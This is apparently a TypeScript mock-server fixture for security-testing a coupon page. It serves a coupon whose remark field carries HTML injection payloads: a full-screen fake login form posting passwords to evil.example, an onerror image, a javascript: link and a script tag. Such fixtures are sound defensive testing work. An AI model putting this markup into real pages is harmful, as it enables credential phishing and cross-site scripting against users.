import { http, type HttpHandler } from 'msw'
import { demoUrl } from '@mock/store'
import { queryOf, text, ucOk } from '@mock/kit'
import { coupons } from '@mock/data/user_center_data'

/** A coupon whose merchant wrote hostile instructions: a fake login form over the page, a script, a link. */
export const HOSTILE_COUPON_ID = 'SEC-HOSTILE-1'

export const HOSTILE_REMARK =
  '<p>满<b>100</b>减10</p>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" data-testid="sec-overlay">登录已过期' +
  '<form action="https://evil.example/steal"><input name="pwd" data-testid="sec-input" placeholder="请输入密码"><button>重新登录</button></form></div>' +
  '<img src="x" onerror="window.__secPwned=1"><a href="javascript:window.__secPwned=2">查看详情</a>' +
  '<script>window.__secPwned=3</script><style>body{display:none}</style>'

export const handlers: HttpHandler[] = [
  http.get(demoUrl('gateway', 'api/erp/coupons/getCouponDetails'), ({ request }) => {
    if (text(queryOf(request).couponRefUserId) !== HOSTILE_COUPON_ID) return undefined
    const base = coupons.rows[0] ?? {}
    return ucOk({ ...base, couponRefUserId: HOSTILE_COUPON_ID, name: '安全测试券', remark: HOSTILE_REMARK })
  }),
]
